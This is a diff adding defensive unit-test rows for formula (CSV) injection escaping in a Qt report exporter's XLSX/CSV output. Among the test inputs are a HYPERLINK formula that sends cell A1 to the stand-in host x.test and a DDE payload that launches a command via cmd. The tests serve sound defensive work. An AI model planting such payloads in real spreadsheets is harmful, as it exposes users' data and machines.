@@ -443,6 +443,25 @@ void TReportOutputTest::XlsxCells_data()
     QTest::newRow("separator in text") << "" << QVariant("Meja; kayu") << "text" << "Meja; kayu" << "" << "\"Meja; kayu\"";
     QTest::newRow("code with leading zero") << "" << QVariant("007") << "text" << "007" << "" << "007";
     QTest::newRow("not a number") << "number:2" << QVariant("-") << "text" << "-" << "" << "-";
+    // Texts a spreadsheet would run as formulas are written so it reads them as text; numbers
+    // (of a number column, or a plain number in a text) stay numbers.
+    QTest::newRow("formula") << "" << QVariant("=HYPERLINK(\"http://x.test/?\"&A1,\"klik\")") << "text"
+                             << "=HYPERLINK(\"http://x.test/?\"&A1,\"klik\")" << ""
+                             << "\"'=HYPERLINK(\"\"http://x.test/?\"\"&A1,\"\"klik\"\")\"";
+    QTest::newRow("plus") << "" << QVariant("+1+cmd|' /C calc'!A0") << "text" << "+1+cmd|' /C calc'!A0" << ""
+                          << "\"'+1+cmd|' /C calc'!A0\"";
+    QTest::newRow("minus") << "" << QVariant("-2+3") << "text" << "-2+3" << "" << "\"'-2+3\"";
+    QTest::newRow("at") << "" << QVariant("@SUM(1+1)") << "text" << "@SUM(1+1)" << "" << "\"'@SUM(1+1)\"";
+    QTest::newRow("tab") << "" << QVariant("\t=1+1") << "text" << "\t=1+1" << "" << "\"'\t=1+1\"";
+    // XLSX keeps a carriage return as "_x000D_" (what spreadsheets read back as the character).
+    QTest::newRow("carriage return") << "" << QVariant("\r=1+1") << "text" << "_x000D_=1+1" << ""
+                                     << "\"'\r=1+1\"";
+    QTest::newRow("formula in a number column") << "number:2" << QVariant("=1+1") << "text" << "=1+1" << ""
+                                                << "\"'=1+1\"";
+    QTest::newRow("negative number") << "number" << QVariant(-5) << "n" << "-5" << "#,##0" << "-5";
+    QTest::newRow("negative amount as text") << "" << QVariant("-2500.75") << "text" << "-2500.75" << ""
+                                             << "-2500.75";
+    QTest::newRow("equals inside") << "" << QVariant("a=b") << "text" << "a=b" << "" << "a=b";
 }
 
 void TReportOutputTest::XlsxCells()
